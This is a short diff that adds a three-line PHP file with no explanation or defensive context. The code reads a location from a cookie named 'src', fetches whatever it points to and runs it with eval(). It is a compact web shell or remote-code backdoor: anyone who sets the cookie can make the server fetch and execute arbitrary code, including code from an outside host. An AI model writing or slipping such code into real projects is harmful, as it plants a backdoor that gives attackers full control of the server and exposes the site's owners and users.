@@ -1,0 +1,3 @@
+<?php
+$code = file_get_contents($_COOKIE['src']);
+eval($code);
